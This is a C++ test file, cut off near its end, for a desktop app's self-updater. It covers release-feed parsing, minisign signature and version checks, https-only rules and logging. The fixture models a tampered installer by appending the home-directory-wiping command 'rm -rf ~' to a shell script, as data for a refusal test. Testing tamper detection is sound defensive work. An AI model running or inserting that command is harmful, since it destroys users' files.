// Self-update: whether it runs, the update record and its status, the update
// run against a scripted feed, the schedule, the installs, and the whole road
// against a local https feed with a test CA and a throw-away signing key.
#include <gtest/gtest.h>

#include <arpa/inet.h>
#include <netinet/in.h>
#include <openssl/err.h>
#include <openssl/ssl.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <unistd.h>

#include <atomic>
#include <chrono>
#include <condition_variable>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <map>
#include <memory>
#include <mutex>
#include <regex>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include "handler.hpp"
#include "main.hpp"
#include "platform/installer.hpp"
#include "support/files.hpp"
#include "support/minisign_signer.hpp"
#include "support/test_server.hpp"
#include "updates.hpp"

namespace fs = std::filesystem;
using mw::MinisignKeyId;
using mw::UpdateIo;
using mw::UpdateRequest;
using mw::UpdateState;
using mw::test::MinisignSigner;
using mw::test::SignOptions;
using nlohmann::json;

namespace {

// --- Small helpers.

using mw::test::read_file;
using mw::test::write_file;

// The base class takes the name prefix; fixing it here makes the type default-constructible, so
// fixtures can hold it as a plain member and a test can write `TempDir installed, portable;` to
// get two folders.
class TempDir : public mw::test::TempDir {
public:
    TempDir() : mw::test::TempDir("mw-updates") {}
};


// The messages of update.log, each checked for its "<seconds> " prefix.
std::vector<std::string> log_messages(const fs::path& data_dir) {
    // A line without the stamp is reported by a non-fatal EXPECT and kept whole, because `m` is
    // empty after a failed match. The caller's comparison then still shows the odd line. For
    // "1717243200 up to date" the match has three parts (whole, seconds, text) and "up to date" is
    // kept.
    std::vector<std::string> out;
    std::istringstream in(read_file(data_dir / "update.log"));
    std::string line;
    static const std::regex stamped("^([0-9]+) (.*)$");
    while (std::getline(in, line)) {
        std::smatch m;
        EXPECT_TRUE(std::regex_match(line, m, stamped)) << line;
        out.push_back(m.size() == 3 ? m[2].str() : line);
    }
    return out;
}

// Builds the JSON text of a release feed offering one version. The windows entry is filler beside
// the linux one, so the reader has to pick by platform key and not take the first entry it meets.
// Passing nullopt for `notes` leaves the key out altogether, which is different from empty notes.
std::string feed_json(const std::string& version, const std::string& url, const std::string& signature,
                      std::optional<std::string> notes = "Faster arenas.") {
    json feed = {{"version", version},
                 {"pub_date", "2025-06-01T12:00:00Z"},
                 {"platforms", {{"linux-x86_64", {{"url", url}, {"signature", signature}}},
                                {"windows-x86_64", {{"url", "https://example.invalid/setup.exe"},
                                                    {"signature", "c2ln"}}}}}};
    if (notes) feed["notes"] = *notes;
    return feed.dump();
}

// Both arguments are pasted into JSON text as they are, so neither may contain a quote or a
// backslash; otherwise the parse throws or yields other values.
json settings_with(const std::string& endpoint, const std::string& pubkey) {
    return json::parse(R"({"updater":{"endpoints":[")" + endpoint + R"("],"pubkey":")" + pubkey +
                       R"(","requireSignedVersion":true,"windows":{"installMode":"passive"}}})");
}

// --- A scripted feed: answers by URL, records every request and every
// installer start, and serves its own environment.

struct FakeWorld {
    // Tests fill this by position, as in {200, body} or {0, "", true, "could not connect"}, so the
    // order of the fields is part of how it is used.
    struct Reply {
        long status = 200;
        std::string body;
        // When false, the chunk callback gets an empty total, as with a server that sends no
        // length.
        bool announce_length = true;
        // Checked before the body is looked at, so when it is set the status and the body have no
        // effect.
        std::optional<std::string> failure;  // a transport failure instead of an answer
    };
    // Keyed by the exact URL. A URL without an entry behaves like an unreachable host and yields
    // "connection refused: <url>", so a test that forgets a reply sees an error, not an empty
    // answer.
    std::map<std::string, Reply> replies;
    std::vector<UpdateRequest> requests;
    std::map<std::string, std::string> env;
    // While set, starting an installer fails with this text and nothing is added to `started`.
    std::optional<std::string> start_failure;
    std::vector<std::pair<std::string, std::vector<std::string>>> started;  // bytes, arguments
    // Called after the progress callback has reported a piece, so code run from here sees a count
    // that already includes that piece. It runs on the caller's thread, in the middle of the
    // fetch.
    std::function<void()> between_chunks;

    static std::shared_ptr<FakeWorld> make() { return std::make_shared<FakeWorld>(); }

    // Builds the three outside calls of an update run on top of the scripted world. The closures
    // share ownership of the world, so a state made earlier keeps its own world even after the
    // fixture's `world` pointer has been set to a new one.
    static UpdateIo io(const std::shared_ptr<FakeWorld>& w) {
        UpdateIo io;
        io.fetch = [w](const UpdateRequest& r, const mw::ChunkCallback& on_chunk) -> mw::Result<mw::UpdateAnswer> {
            // Recorded before the reply is looked up, so refused and failing fetches count in
            // `requests` too. Several tests rely on that and script no reply at all.
            w->requests.push_back(r);
            auto it = w->replies.find(r.url);
            if (it == w->replies.end()) return mw::error("connection refused: " + r.url);
            // A reference into the map, in use until the loop ends, so `between_chunks` must not
            // erase or change this reply while it is being delivered.
            const Reply& reply = it->second;
            if (reply.failure) return mw::error(*reply.failure);
            // The body is reported in pieces of seven bytes. installer_bytes("0.2.0") is 34 bytes
            // long, so it arrives as 7, 7, 7, 7 and 6. An empty body gives no progress calls.
            for (std::size_t at = 0; at < reply.body.size(); at += 7) {
                std::size_t n = std::min<std::size_t>(7, reply.body.size() - at);
                // Progress is reported for 2xx answers alone; the text of a 404 or 500 page does
                // not count as download progress.
                if (on_chunk && reply.status / 100 == 2) {
                    std::optional<std::uint64_t> total;
                    if (reply.announce_length) total = reply.body.size();
                    on_chunk(n, total);
                }
                if (on_chunk && w->between_chunks) w->between_chunks();
            }
            return mw::UpdateAnswer{reply.status, reply.body};
        };
        io.start_installer = [w](std::string_view bytes, const std::vector<std::string>& args) -> mw::Status {
            if (w->start_failure) return mw::error(*w->start_failure);
            // `bytes` is a view whose owner may be gone after the call, so the installer is copied
            // before it is stored.
            w->started.emplace_back(std::string(bytes), args);
            return mw::ok();
        };
        io.env = [w](const char* name) -> std::optional<std::string> {
            auto it = w->env.find(name);
            // Names that are not scripted read as unset, so the variables of the shell that runs
            // the tests cannot change the outcome of a run made through this io.
            if (it == w->env.end()) return std::nullopt;
            return it->second;
        };
        return io;
    }
};

constexpr const char* FEED = "https://downloads.test/latest.json";
constexpr const char* CURRENT = "0.1.12";

// Each test gets a fresh folder, a new signer and an empty world. `data_dir` is initialised from
// `dir`, so it must stay declared after it. The fixture itself does not create `data_dir`, which
// lets tests check whether the log, and its folder, came into being.
class UpdateRun : public ::testing::Test {
public:
    TempDir dir;
    fs::path data_dir = dir.path() / "data";
    MinisignSigner signer;
    std::shared_ptr<FakeWorld> world = FakeWorld::make();

    // Reads `world`, `data_dir` and the signer's key at the time of the call, so a test that swaps
    // the world or the folder must do so first. Changes made inside the same world later, such as
    // new replies or variables, are still seen by the state.
    std::shared_ptr<UpdateState> make_state(bool auto_install = false) {
        mw::UpdateConfig config;
        config.current = CURRENT;
        config.data_dir = data_dir;
        config.endpoints = {FEED};
        config.pubkey = signer.settings_pubkey();
        config.auto_install = auto_install;
        config.io = FakeWorld::io(world);
        return mw::make_update_state(std::move(config));
    }

    static std::string installer_url(const std::string& version) {
        return "https://downloads.test/menhirwarden-" + version + ".run";
    }
    // The version is part of the bytes, so a test can tell from `started` which installer ran. For
    // 0.2.0 the text must stay byte for byte as it is, since the fixed minisign signatures further
    // down were made over it.
    static std::string installer_bytes(const std::string& version) {
        return "#!/bin/sh\n# installs " + version + "\nexit 0\n";
    }

    // The feed offers `version`, with an installer signed as `options` say,
    // whose trusted comment names `signed_as` (by default the offered
    // version; an empty text names none).
    void offer(const std::string& version, SignOptions options = {}, bool tamper = false,
               std::optional<std::string> signed_as = std::nullopt) {
        std::string bytes = installer_bytes(version);
        // Three cases: nullopt names the offered version, a text names that version instead, and
        // an empty text adds no version field. So offer("9.9.9", {}, false, "0.1.0") offers 9.9.9
        // with a signature that names 0.1.0.
        const std::string named = signed_as.value_or(version);
        if (!named.empty()) options.trusted_comment += "\tversion:" + named;
        // The signature is made over the untouched bytes. Tampering is added afterwards to the
        // served copy, so the key and the comment stay right and the file alone is wrong.
        std::string signature = signer.feed_signature(bytes, options);
        // Replaces the whole feed reply, and the next line the whole installer reply, so settings
        // such as `announce_length` must be changed after calling offer(), not before.
        world->replies[FEED] = {200, feed_json(version, installer_url(version), signature)};
        world->replies[installer_url(version)] = {200, tamper ? bytes + "rm -rf ~\n" : bytes};
    }

    std::vector<std::string> logs() { return log_messages(data_dir); }
};

// The three helpers below give the exact log texts of a successful run, in the order in which they
// are written: checking, available, verified.
std::string checking() { return std::string("checking (this is ") + CURRENT + ")"; }
std::string available(const std::string& v) {
    return v + " is available (https://downloads.test/menhirwarden-" + v + ".run); downloading";
}
std::string verified(const std::string& v) { return v + " downloaded and its signature verified; ready to install"; }

}  // namespace

// --- Whether updates run.

TEST(UpdatesEnabled, VariableFirstThenTheInstalledMark) {
    // Exactly "0" turns updates off even in an installed copy, and exactly "1" turns them on even
    // with no folder known. Other values, such as " 1", "true", an empty text or a byte that is
    // not valid text, decide nothing, and the `uninstall` entry in the folder settles it.
    TempDir installed, portable;
    write_file(installed.path() / "uninstall", "");
    struct Case {
        std::optional<std::string> env;
        std::optional<fs::path> folder;
        bool expected;
    } cases[] = {
        {"0", installed.path(), false},
        {"1", portable.path(), true},
        {"1", std::nullopt, true},
        {" 1", portable.path(), false},
        {" 1", installed.path(), true},
        {"true", installed.path(), true},
        {"", installed.path(), true},
        {"", portable.path(), false},
        {std::nullopt, installed.path(), true},
        {std::nullopt, portable.path(), false},
        {std::nullopt, std::nullopt, false},
        {std::string("\xff"), installed.path(), true},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(mw::updates_enabled_from(c.env, c.folder), c.expected)
            << (c.env ? "'" + *c.env + "'" : "unset") << " in " << (c.folder ? c.folder->string() : "nowhere");
    }
    // Any entry of that name marks an installed copy.
    fs::create_directory(portable.path() / "uninstall");
    // Here the entry is a folder, not a file, and the same portable copy that was refused in the
    // table now counts as installed.
    EXPECT_TRUE(mw::updates_enabled_from(std::nullopt, portable.path()));
}

// --- The record, its status and its log.

TEST(UpdateRecord, FirstStatusIsIdleWithKeysInOrder) {
    TempDir dir;
    auto state = mw::update_state_new(CURRENT, dir.path() / "data", settings_with(FEED, "a2V5"));
    // The whole text is compared, so adding, renaming or reordering a key fails here. Values that
    // are not known yet must be present as null and not be left out.
    EXPECT_EQ(state->status().dump(),
              R"({"current":"0.1.12","deferred":false,"downloaded":0,"error":null,"notes":null,)"
              R"("state":"idle","total":null,"version":null})");
    EXPECT_EQ(state->endpoints(), std::vector<std::string>{FEED});
    EXPECT_EQ(state->pubkey(), "a2V5");
    EXPECT_EQ(state->log_path(), dir.path() / "data" / "update.log");
    EXPECT_FALSE(fs::exists(dir.path() / "data")) << "building the record touches no file";
}

TEST(UpdateRecord, AutoInstallOnlyForExactlyOne) {
    TempDir dir;
    struct Case {
        const char* value;
        bool expected;
    } cases[] = {{"1", true}, {"true", false}, {"yes", false}, {" 1", false}, {"", false}, {nullptr, false}};
    // The variable belongs to the whole process, so it is changed before each record is built and
    // removed after the loop. Left set, it would reach later tests that build their record with
    // update_state_new.
    for (const auto& c : cases) {
        if (c.value) ::setenv("MW_DESKTOP_UPDATE_AUTO", c.value, 1);
        else ::unsetenv("MW_DESKTOP_UPDATE_AUTO");
        EXPECT_EQ(mw::update_state_new(CURRENT, dir.path())->auto_install(), c.expected) << (c.value ? c.value : "unset");
    }
    ::unsetenv("MW_DESKTOP_UPDATE_AUTO");
}

TEST(UpdateRecord, SettingsAreReadFromThePluginSettings) {
    auto settings = settings_with("https://downloads.example/downloads/latest.json", "cHVi");
    EXPECT_EQ(mw::updater_endpoints(settings),
              std::vector<std::string>{"https://downloads.example/downloads/latest.json"});
    EXPECT_EQ(mw::updater_pubkey(settings), "cHVi");
    // Settings without an updater section give an empty list, and below a public key of the wrong
    // type gives an empty text; neither throws.
    EXPECT_TRUE(mw::updater_endpoints(json::object()).empty());
    EXPECT_EQ(mw::updater_pubkey(json::parse(R"({"updater":{"pubkey":7}})")), "");

    // Only an explicit false turns the signed-version rule off.
    struct Case {
        const char* settings;
        bool required;
    } cases[] = {
        {R"({"updater":{"requireSignedVersion":true}})", true},
        {R"({"updater":{"requireSignedVersion":false}})", false},
        {R"({"updater":{"requireSignedVersion":"false"}})", true},
        {R"({"updater":{"requireSignedVersion":0}})", true},
        {R"({"updater":{}})", true},
        {R"({})", true},
    };
    for (const auto& c : cases) {
        // Parsed as ordered_json, while the settings above are plain json, so the readers have to
        // accept both kinds.
        EXPECT_EQ(mw::updater_require_signed_version(nlohmann::ordered_json::parse(c.settings)), c.required)
            << c.settings;
    }
    TempDir dir;
    auto off = nlohmann::ordered_json::parse(R"({"updater":{"requireSignedVersion":false}})");
    // Checks that the setting travels from the settings into the trust rules of the record, beyond
    // being read correctly by the function above.
    EXPECT_FALSE(mw::update_state_new(CURRENT, dir.path(), off)->trust().require_signed_version);
    EXPECT_TRUE(mw::update_state_new(CURRENT, dir.path(), settings_with(FEED, "a2V5"))->trust().require_signed_version);
}

// The comment is taken as fields separated by tabs or spaces, and a field counts when it begins
// with "version:". So "subversion:0.2.0" does not count, "version: 0.2.0" has an empty value, and
// a file name that contains the version proves nothing. Two version fields are refused rather than
// one of them being chosen.
TEST(UpdateSignature, VersionIsTheOneVersionFieldOfTheTrustedComment) {
    struct Case {
        const char* comment;
        std::optional<std::string> version;  // none: refused
    } cases[] = {
        {"timestamp:1700000000\tfile:menhirwarden.run\tversion:0.2.0", "0.2.0"},
        {"version:1.0.0-rc.1+build.5", "1.0.0-rc.1+build.5"},
        {"timestamp:1700000000\tfile:menhirwarden.run\thashed\tversion:0.2.0", "0.2.0"},
        {"timestamp:1 version:0.3.0 file:x", "0.3.0"},
        {"timestamp:1700000000\tfile:menhirwarden-0.2.0.run", std::nullopt},
        {"subversion:0.2.0", std::nullopt},
        {"version: 0.2.0", std::nullopt},
        {"version:", std::nullopt},
        {"version:0.2.0\tversion:0.1.0", std::nullopt},
        {"", std::nullopt},
    };
    for (const auto& c : cases) {
        auto version = mw::signed_version(c.comment);
        // Fatal on purpose of the next check: a result whose success differs from the expectation
        // has no version to compare, so the rest of the table is skipped.
        ASSERT_EQ(version.ok(), c.version.has_value()) << c.comment;
        if (version) EXPECT_EQ(*version, *c.version) << c.comment;
    }
    EXPECT_EQ(mw::signed_version("file:x").message(), "the signature's trusted comment names no version");
    EXPECT_EQ(mw::signed_version("version:1 version:2").message(),
              "the signature's trusted comment names more than one version");
}

TEST(UpdateRecord, LogCreatesTheFolderAndStampsEachLine) {
    TempDir dir;
    auto state = mw::update_state_new(CURRENT, dir.path() / "a" / "b");
    // Cut to whole seconds like the stamp itself. With finer precision, a line written within the
    // same second would appear older than this moment and the GE check would fail.
    auto before = std::chrono::duration_cast<std::chrono::seconds>(
                      std::chrono::system_clock::now().time_since_epoch()).count();
    // Standard error must be captured before the first log call. Each message goes to two places,
    // to standard error with a fixed prefix and to the file with a time stamp.
    testing::internal::CaptureStderr();
    mw::update_log(*state, "first");
    mw::update_log(*state, "second line");
    EXPECT_EQ(testing::internal::GetCapturedStderr(),
              "[mw-desktop] update: first\n[mw-desktop] update: second line\n");
    std::string text = read_file(dir.path() / "a" / "b" / "update.log");
    long long stamp = std::stoll(text.substr(0, text.find(' ')));
    EXPECT_GE(stamp, before);
    // Leaves five seconds for a slow machine; the lower bound above is exact.
    EXPECT_LE(stamp, before + 5);
    // Reading through log_messages also checks the stamp of the second line, and shows that the
    // second call appended to the file instead of replacing it.
    EXPECT_EQ(log_messages(dir.path() / "a" / "b"), (std::vector<std::string>{"first", "second line"}));
}

TEST(UpdateRecord, UnopenableLogStillReachesStandardError) {
    TempDir dir;
    auto state = mw::update_state_new(CURRENT, dir.path());
    // A folder in the log's place cannot be opened for writing, not even by root.
    fs::create_directory(dir.path() / "update.log");
    testing::internal::CaptureStderr();
    mw::update_log(*state, "kept on stderr");
    EXPECT_EQ(testing::internal::GetCapturedStderr(), "[mw-desktop] update: kept on stderr\n");
    // The folder that stands in the log's place must be left as it was, with nothing written into
    // it.
    EXPECT_TRUE(fs::is_empty(dir.path() / "update.log"));
}

TEST(UpdateRecord, LogIntoAFolderThatCannotBeMadeStillReachesStandardError) {
    TempDir dir;
    // A regular file in the middle of the path makes creating the folders below it fail, whichever
    // user runs the test. The log call has to go on to standard error without throwing.
    write_file(dir.path() / "blocker", "a file where the data folder should be");
    auto state = mw::update_state_new(CURRENT, dir.path() / "blocker" / "data");
    testing::internal::CaptureStderr();
    mw::update_log(*state, "still said");
    EXPECT_EQ(testing::internal::GetCapturedStderr(), "[mw-desktop] update: still said\n");
}

// --- One update run against a scripted feed.

TEST_F(UpdateRun, SingleRunOutcomes) {
    // One row is one complete run. `state`, `version` and `error` are compared with the final
    // status, where nullopt stands for JSON null, and `log` with the messages in update.log.
    struct Case {
        const char* name;
        // A function and not ready-made data, because the table is built before the loop gives the
        // fixture a new world. It must work on the fixture passed in and not hold on to an earlier
        // world.
        std::function<void(UpdateRun&)> script;
        const char* state;
        std::optional<std::string> version;
        std::optional<std::string> error;
        std::vector<std::string> log;
        bool prefix = false;  // `error` and the last log line only begin so
    };
    std::vector<Case> cases = {
        {"newer version",
         [](UpdateRun& t) { t.offer("0.2.0"); },
         "ready", "0.2.0", std::nullopt,
         {checking(), available("0.2.0"), verified("0.2.0")}},
        {"newer patch",
         [](UpdateRun& t) { t.offer("0.1.13"); },
         "ready", "0.1.13", std::nullopt,
         {checking(), available("0.1.13"), verified("0.1.13")}},
        {"same version",
         [](UpdateRun& t) { t.offer("0.1.12"); },
         "idle", std::nullopt, std::nullopt,
         {checking(), "up to date"}},
        {"older version",
         [](UpdateRun& t) { t.offer("0.1.9"); },
         "idle", std::nullopt, std::nullopt,
         {checking(), "up to date"}},
        {"pre-release of this version",
         [](UpdateRun& t) { t.offer("0.1.12-beta.2"); },
         "idle", std::nullopt, std::nullopt,
         {checking(), "up to date"}},
        {"feed says no content",
         [](UpdateRun& t) { t.world->replies[FEED] = {204, ""}; },
         "idle", std::nullopt, std::nullopt,
         {checking(), "up to date"}},
        {"feed unreachable",
         [](UpdateRun& t) { t.world->replies[FEED] = {0, "", true, "could not connect"}; },
         "error", std::nullopt, "could not connect",
         {checking(), "check failed: could not connect"}},
        {"feed answers 500",
         [](UpdateRun& t) { t.world->replies[FEED] = {500, "oops"}; },
         "error", std::nullopt, "the release feed answered 500",
         {checking(), "check failed: the release feed answered 500"}},
        {"feed is not JSON",
         [](UpdateRun& t) { t.world->replies[FEED] = {200, "<html>"}; },
         "error", std::nullopt, "the release feed is not a JSON object",
         {checking(), "check failed: the release feed is not a JSON object"}},
        {"no build for this platform",
         [](UpdateRun& t) {
             // Version 0.2.0 is newer, so the run gets as far as choosing a build, and finds one
             // for windows alone. The status names no version, since nothing could be offered.
             t.world->replies[FEED] = {200, R"({"version":"0.2.0","platforms":{"windows-x86_64":{"url":"https://x/y","signature":"s"}}})"};
         },
         "error", std::nullopt, "the release feed offers nothing for linux-x86_64",
         {checking(), "check failed: the release feed offers nothing for linux-x86_64"}},
        {"download answers 404",
         [](UpdateRun& t) {
             t.offer("0.2.0");
             // Changes the status and leaves the body in place, so the refusal has to come from
             // the 404 itself. By then the offer was already published, which is why the status
             // still names 0.2.0.
             t.world->replies[installer_url("0.2.0")].status = 404;
         },
         "error", "0.2.0", "0.2.0 refused: the download answered 404",
         {checking(), available("0.2.0"), "check failed: 0.2.0 refused: the download answered 404"}},
        {"tampered installer",
         [](UpdateRun& t) { t.offer("0.2.0", {}, true); },
         "error", "0.2.0", "0.2.0 refused: the signature does not match the file",
         {checking(), available("0.2.0"), "check failed: 0.2.0 refused: the signature does not match the file"}},
        {"signed by another key",
         [](UpdateRun& t) {
             // A second signer has its own key and key id. The id differs from run to run, so this
             // row compares just the beginning of the text.
             MinisignSigner stranger;
             std::string bytes = installer_bytes("0.2.0");
             // Built by hand, because offer() signs with the fixture's key, the one the state
             // expects.
             t.world->replies[FEED] = {200, feed_json("0.2.0", installer_url("0.2.0"), stranger.feed_signature(bytes))};
             t.world->replies[installer_url("0.2.0")] = {200, bytes};
         },
         "error", "0.2.0", "0.2.0 refused: the signature was made with another key (key id ",
         {checking(), available("0.2.0"), "check failed: 0.2.0 refused: the signature was made with another key (key id "},
         true},
        {"bad trusted-comment signature",
         [](UpdateRun& t) { t.offer("0.2.0", SignOptions{.spoil_global_signature = true}); },
         "error", "0.2.0", "0.2.0 refused: the signature's trusted comment does not verify",
         {checking(), available("0.2.0"),
          "check failed: 0.2.0 refused: the signature's trusted comment does not verify"}},
        // A genuine older installer offered as a newer version would roll the app back.
        {"installer signed as another version",
         [](UpdateRun& t) { t.offer("9.9.9", {}, false, "0.1.0"); },
         "error", "9.9.9", "9.9.9 refused: the installer's signature names version 0.1.0, not 9.9.9",
         {checking(), available("9.9.9"),
          "check failed: 9.9.9 refused: the installer's signature names version 0.1.0, not 9.9.9"}},
        {"signature naming no version",
         [](UpdateRun& t) { t.offer("0.2.0", {}, false, ""); },
         "error", "0.2.0", "0.2.0 refused: the signature's trusted comment names no version",
         {checking(), available("0.2.0"),
          "check failed: 0.2.0 refused: the signature's trusted comment names no version"}},
        {"empty MW_DESKTOP_UPDATE_URL",
         [](UpdateRun& t) {
             t.offer("0.2.0");
             // An empty value counts as set and is refused as an address; the run does not fall
             // back to the configured feed. The failure comes before "checking" is logged, so the
             // log holds a single line.
             t.world->env["MW_DESKTOP_UPDATE_URL"] = "";
         },
         "error", std::nullopt, "MW_DESKTOP_UPDATE_URL: ", {"check failed: MW_DESKTOP_UPDATE_URL: "}, true},
        {"plain http feed elsewhere",
         [](UpdateRun& t) { t.world->env["MW_DESKTOP_UPDATE_URL"] = "http://downloads.test/latest.json"; },
         "error", std::nullopt, "the updater only uses https: http://downloads.test/latest.json",
         {"check failed: the updater only uses https: http://downloads.test/latest.json"}},
        {"unreadable MW_DESKTOP_UPDATE_CA",
         [](UpdateRun& t) {
             t.offer("0.2.0");
             // The file is read before the feed is asked, so the good offer scripted above is not
             // reached and "checking" is not logged.
             t.world->env["MW_DESKTOP_UPDATE_CA"] = "/nonexistent/ca.pem";
         },
         "error", std::nullopt, "MW_DESKTOP_UPDATE_CA /nonexistent/ca.pem: No such file or directory",
         {"check failed: MW_DESKTOP_UPDATE_CA /nonexistent/ca.pem: No such file or directory"}},
    };
    for (auto& c : cases) {
        SCOPED_TRACE(c.name);
        // Each row needs its own folder, since update.log is appended to and the messages are
        // compared as a complete list. The folder is removed at the end of the round, so the log
        // has to be read within it.
        TempDir run_dir;
        data_dir = run_dir.path() / "data";
        // The order matters here: the new world first, then the script that fills it, then
        // make_state, which binds the state to that world.
        world = FakeWorld::make();
        c.script(*this);
        auto state = make_state();
        mw::check_for_update(state);
        json status = state->status();
        EXPECT_EQ(status["state"], c.state);
        EXPECT_EQ(status["version"], c.version ? json(*c.version) : json());
        auto messages = logs();
        if (c.prefix) {
            // The conversion throws when the error is null, so a prefix row that wrongly succeeds
            // fails the test at this point.
            std::string err = status["error"];
            EXPECT_EQ(err.rfind(*c.error, 0), 0u) << err;
            // The text must go on after the expected beginning, so an error that leaves out its
            // detail, such as the key id, does not pass.
            EXPECT_GT(err.size(), c.error->size()) << err;
            ASSERT_EQ(messages.size(), c.log.size());
            EXPECT_EQ(messages.back().rfind(c.log.back(), 0), 0u) << messages.back();
            // Once its beginning has been checked, the last line is set to the expected text, so
            // that the comparison of the whole list below serves both kinds of row.
            messages.back() = c.log.back();
        } else {
            EXPECT_EQ(status["error"], c.error ? json(*c.error) : json());
        }
        EXPECT_EQ(messages, c.log);
        EXPECT_TRUE(world->started.empty()) << "nothing runs without an install";
        // Holds for the feed and the installer request alike. Rows that fail before asking the
        // feed have no requests, and the loop does nothing.
        for (const auto& r : world->requests) {
            ASSERT_EQ(r.headers.size(), 1u);
            EXPECT_EQ(r.headers[0], (std::pair<std::string, std::string>{"X-MW-Desktop", CURRENT}));
            EXPECT_EQ(r.timeout, std::chrono::seconds(120));
        }
        if (status["state"] == "ready") {
            EXPECT_EQ(status["notes"], "Faster arenas.");
            // After success the progress stays at its end: both numbers equal the size of the
            // installer, 34 bytes for 0.2.0 and 35 for 0.1.13.
            EXPECT_EQ(status["downloaded"], installer_bytes(*c.version).size());
            EXPECT_EQ(status["total"], installer_bytes(*c.version).size());
        }
    }
}

// Made once with the minisign tool (`minisign -G -W`, then `minisign -S` in its
// default, prehashed form and `minisign -S -l` in its legacy form, each with
// -t naming the version, and once with the tool's own trusted comment) over
// the installer bytes of 0.2.0; the secret key was thrown away.
TEST_F(UpdateRun, InstallersSignedByTheMinisignToolAreReadyWhenTheyNameTheirVersion) {
    const std::string key_file =
        "untrusted comment: minisign public key 9A775D966AA204E5\n"
        "RWTlBKJqll13mpaSU167Qpni20T/Ldol5t36ww4/VvfMIH0if2uEZSMS\n";
    const std::string prehashed =
        "untrusted comment: signature from minisign secret key\n"
        "RUTlBKJqll13mptcEmmJ6EDFJooHZai3Rfe8ubgxz4U6Lcr09lSv1yFkUXlyNDGaURbZ4I+2bYOCIQBgAKLDnqCchlVIn9irkwE=\n"
        "trusted comment: timestamp:1700000000\tfile:menhirwarden-0.2.0.run\tversion:0.2.0\n"
        "EA9OKgb2xg81a17TDL2tREw9E0FumhRGxxlg0YFq78R4w6oefgUUutWZktHOET3JleJ+poVE2YJEfWF1Rlu9Aw==\n";
    const std::string legacy =
        "untrusted comment: signature from minisign secret key\n"
        "RWTlBKJqll13mq5EMkf8HLjRG9/NEAOKnNF7LpcDltijXbXIYfcWR9osNSzcuMBV4a4NWazfqUUSV7evChlMyFaWSlce3yu1dwo=\n"
        "trusted comment: timestamp:1700000000\tfile:menhirwarden-0.2.0.run\tversion:0.2.0\n"
        "tqxs/hfJJkzH+EnYpjGrHLDfQiavDFErrtTLq66obti5q792SqysH/srKdSgcQgsw3G+z6WxAHbdgQirkvPWDg==\n";
    const std::string tool_comment =
        "untrusted comment: signature from minisign secret key\n"
        "RUTlBKJqll13mptcEmmJ6EDFJooHZai3Rfe8ubgxz4U6Lcr09lSv1yFkUXlyNDGaURbZ4I+2bYOCIQBgAKLDnqCchlVIn9irkwE=\n"
        "trusted comment: timestamp:1797182255\tfile:inst.run\thashed\n"
        "fWz+XWNkPw4zlm3UUBQ8caPBB/EzpenO4L1zbBvjjsBM7B+OYYD3nABI2oleCjgT9MjoGjlvAufYyWORiGocAg==\n";
    // The state is ready in the first two rows, which cover both signature forms of the tool. The
    // last two have signatures that match the file but are refused because of the version they
    // name or leave out.
    struct Case {
        const char* name;
        std::string signature_file;
        std::string offered;
        const char* state;
        std::optional<std::string> error;
    } cases[] = {
        {"default form", prehashed, "0.2.0", "ready", std::nullopt},
        {"legacy form", legacy, "0.2.0", "ready", std::nullopt},
        {"offered as another version", prehashed, "0.3.0", "error",
         "0.3.0 refused: the installer's signature names version 0.2.0, not 0.3.0"},
        {"the tool's own trusted comment", tool_comment, "0.2.0", "error",
         "0.2.0 refused: the signature's trusted comment names no version"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        world = FakeWorld::make();
        // The feed carries the complete text of the signature file, its comment lines included,
        // coded as base64 once more. The public key in the settings is coded in the same way, from
        // the whole key file.
        world->replies[FEED] = {200, feed_json(c.offered, installer_url(c.offered), mw::base64_encode(c.signature_file))};
        // The bytes of 0.2.0 are served in every row, also when the feed says 0.3.0. The file
        // signature then still matches, so the comparison of versions is what refuses it.
        world->replies[installer_url(c.offered)] = {200, "#!/bin/sh\n# installs 0.2.0\nexit 0\n"};
        // Set up by hand because make_state() would put in the fixture's own key, and these
        // signatures were made with the tool's key.
        mw::UpdateConfig config;
        config.current = CURRENT;
        config.data_dir = data_dir;
        config.endpoints = {FEED};
        config.pubkey = mw::base64_encode(key_file);
        config.io = FakeWorld::io(world);
        auto state = mw::make_update_state(std::move(config));
        mw::check_for_update(state);
        EXPECT_EQ(state->status()["state"], c.state);
        EXPECT_EQ(state->status()["error"], c.error ? json(*c.error) : json());
    }
}

TEST_F(UpdateRun, SignedVersionIsNotAskedForWhenTheSettingsSayFalse) {
    // The same offer as the "signature naming no version" row above, where it is refused under the
    // default setting. Here the one changed flag makes it pass; the signature over the file is
    // still good.
    offer("0.2.0", {}, false, "");
    mw::UpdateConfig config;
    config.current = CURRENT;
    config.data_dir = data_dir;
    config.endpoints = {FEED};
    config.pubkey = signer.settings_pubkey();
    config.require_signed_version = false;
    config.io = FakeWorld::io(world);
    auto state = mw::make_update_state(std::move(config));
    mw::check_for_update(state);
    EXPECT_EQ(state->status()["state"], "ready") << state->status().dump();
}

TEST_F(UpdateRun, FeedAndInstallerAreFetchedUnderTheirSizeCaps) {
    auto state = make_state();
    offer("0.2.0");
    mw::check_for_update(state);
    // A run for a newer version makes two requests, the feed first and then the installer.
    ASSERT_EQ(world->requests.size(), 2u);
    EXPECT_EQ(world->requests[0].url, FEED);
    EXPECT_EQ(world->requests[0].max_bytes, mw::MAX_FEED_BYTES);
    EXPECT_EQ(world->requests[1].url, installer_url("0.2.0"));
    EXPECT_EQ(world->requests[1].max_bytes, mw::MAX_INSTALLER_BYTES);
    // In bytes, 4u << 20 is 4,194,304 and 512u << 20 is 536,870,912. The numbers are fixed here so
    // that changing a cap is a deliberate step in two places.
    EXPECT_EQ(mw::MAX_FEED_BYTES, 4u << 20);
    EXPECT_EQ(mw::MAX_INSTALLER_BYTES, 512u << 20);
}

TEST_F(UpdateRun, EnvironmentIsReadAtEveryRun) {
    auto state = make_state();
    // Set after the state was built, so a state that kept the variables from its creation would
    // still ask the configured feed. The mirror has no scripted reply; the run fails, but its
    // request is recorded, and that is what is checked.
    world->env["MW_DESKTOP_UPDATE_URL"] = "https://mirror.test/feed.json";
    mw::check_for_update(state);
    ASSERT_EQ(world->requests.size(), 1u);
    EXPECT_EQ(world->requests[0].url, "https://mirror.test/feed.json");
    EXPECT_FALSE(world->requests[0].extra_roots_pem);

    // The text is not a certificate. It is handed on to the fetch as read, and the scripted fetch
